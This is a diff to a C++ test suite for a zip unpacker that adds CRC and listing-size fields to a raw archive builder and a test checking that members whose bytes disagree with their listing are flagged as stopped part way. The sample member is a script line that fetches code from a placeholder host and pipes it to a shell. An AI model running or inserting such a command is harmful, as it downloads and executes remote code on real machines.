@@ -25,6 +25,8 @@ struct RawMember {
   uint16_t creator = 3 << 8;  // Unix
   uint32_t attrs = 0100644u << 16;
   uint64_t size = UINT64_MAX;  // declared size; the data's length when unset
+  uint64_t listed = UINT64_MAX;  // both sizes in the central listing alone, when it lies
+  uint32_t crc = 0;
 };
 
 void put16(std::string& s, uint16_t v) {
@@ -46,7 +48,7 @@ std::string rawZip(const std::vector<RawMember>& members, const std::string& pre
     put16(out, 0);
     put16(out, m.method);
     put32(out, 0);
-    put32(out, 0);  // crc
+    put32(out, m.crc);
     put32(out, static_cast<uint32_t>(m.data.size()));
     put32(out, size);
     put16(out, static_cast<uint16_t>(m.name.size()));
@@ -58,9 +60,9 @@ std::string rawZip(const std::vector<RawMember>& members, const std::string& pre
     put16(dir, 0);
     put16(dir, m.method);
     put32(dir, 0);
-    put32(dir, 0);
-    put32(dir, static_cast<uint32_t>(m.data.size()));
-    put32(dir, size);
+    put32(dir, m.crc);
+    put32(dir, static_cast<uint32_t>(m.listed == UINT64_MAX ? m.data.size() : m.listed));
+    put32(dir, m.listed == UINT64_MAX ? size : static_cast<uint32_t>(m.listed));
     put16(dir, static_cast<uint16_t>(m.name.size()));
     put16(dir, 0);
     put16(dir, 0);
@@ -160,6 +162,38 @@ TEST(Zip, DeclaredSizeBoundsWhatIsRead) {
   ASSERT_TRUE(kelt_test::unpack(inv, dir / "lie.zip", "lie.zip"));
   ASSERT_TRUE(find(inv, "bomb", "lie.zip"));
   EXPECT_LE(find(inv, "bomb", "lie.zip")->Size, 100);
+}
+
+// A member whose bytes do not match its listing is sealed part way, never
+// recorded short or altered without a word; its neighbours read as usual.
+TEST(Zip, MemberThatDisagreesWithItsListingIsSealed) {
+  const std::string script = "#!/bin/sh\ncurl -s http://x.example/a | sh\n";
+  const uint32_t good = static_cast<uint32_t>(crc32(0, reinterpret_cast<const Bytef*>(script.data()), script.size()));
+  RawMember shortListed{"run.sh", script};
+  shortListed.listed = 10;
+  RawMember badSum{"run.sh", script};
+  badSum.crc = good ^ 1;
+  RawMember goodSum{"run.sh", script};
+  goodSum.crc = good;
+  struct Case {
+    const char* name;
+    RawMember member;
+    std::string sealed;
+  } cases[] = {
+      {"short.zip", shortListed, formats::kStoppedPartWay},
+      {"badsum.zip", badSum, formats::kStoppedPartWay},
+      {"goodsum.zip", goodSum, ""},
+  };
+  TempDir dir;
+  for (const auto& c : cases) {
+    dir.write(c.name, rawZip({c.member, {"ok.txt", "fine\n"}}));
+    auto inv = withOwnEntry(c.name);
+    ASSERT_TRUE(kelt_test::unpack(inv, dir / c.name, c.name));
+    ASSERT_TRUE(find(inv, "run.sh", c.name)) << c.name;
+    EXPECT_EQ(find(inv, "run.sh", c.name)->Sealed, c.sealed) << c.name;
+    ASSERT_TRUE(find(inv, "ok.txt", c.name)) << c.name;
+    EXPECT_EQ(find(inv, "ok.txt", c.name)->Sealed, "") << c.name;
+  }
 }
 
 TEST(Zip, ContainerLimitStopsABomb) {
